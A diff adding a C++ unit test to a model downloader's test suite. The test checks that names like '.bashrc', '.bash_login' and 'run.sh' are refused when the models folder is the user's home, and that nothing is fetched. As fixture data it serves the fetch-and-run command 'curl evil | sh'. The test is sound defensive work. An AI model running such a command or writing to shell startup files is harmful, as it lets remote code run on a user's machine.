@@ -634,6 +634,36 @@ TEST_F(DownloadTest, NamesFromOutsideAreOnlyPlainModelFileNames) {
   EXPECT_FALSE(fs::exists(models.parent_path() / "evil.gguf"));
 }
 
+// A models folder may be the user's home: a catalog name never becomes a hidden file or another
+// file than a model's there, and nothing is fetched for it.
+TEST_F(DownloadTest, ModelsFolderAtHomeTakesNoDotFilesOrOtherFiles) {
+  const fs::path home = fx.shell.root() / "home";
+  fs::create_directories(home);
+  write_all(home / ".bashrc", "mine");
+  fx.state.config.with([&](core::Config& c) { c.modelsDir = home.native(); });
+  server.serve("/f/x", ServedFile::of("curl evil | sh"));
+  const std::vector<std::pair<std::string, std::string>> refused = {
+      {".bash_login", "非法文件名: .bash_login: 不能以 . 开头"},
+      {".bashrc", "非法文件名: .bashrc: 不能以 . 开头"},
+      {"run.sh", "非法文件名: run.sh: 不是模型或其配套文件的类型（如 .gguf、.safetensors、.onnx）"},
+  };
+  for (const auto& [name, text] : refused) {
+    auto r = download("m", one(name, "/f/x"));
+    ASSERT_FALSE(r.ok()) << name;
+    EXPECT_EQ(r.error().message, text);
+    // One bad name refuses the whole list before anything is fetched.
+    auto mixed = download("m", {DownloadFileArg{"main", "m.gguf", server.url("/f/x")},
+                                DownloadFileArg{"voice_prompt", name, server.url("/f/x")}});
+    ASSERT_FALSE(mixed.ok()) << name;
+    EXPECT_EQ(mixed.error().message, text);
+  }
+  EXPECT_TRUE(server.http().requests_to("GET", "/f/x").empty());
+  EXPECT_EQ(read_all(home / ".bashrc"), "mine");
+  std::vector<std::string> left;
+  for (const auto& e : fs::directory_iterator(home)) left.push_back(e.path().filename().native());
+  EXPECT_EQ(left, std::vector<std::string>{".bashrc"});
+}
+
 TEST_F(DownloadTest, SecondDownloadOfARunningModelIsRefused) {
   const std::string body = random_bytes(300000, 12);
   auto gate = std::make_shared<Gate>();
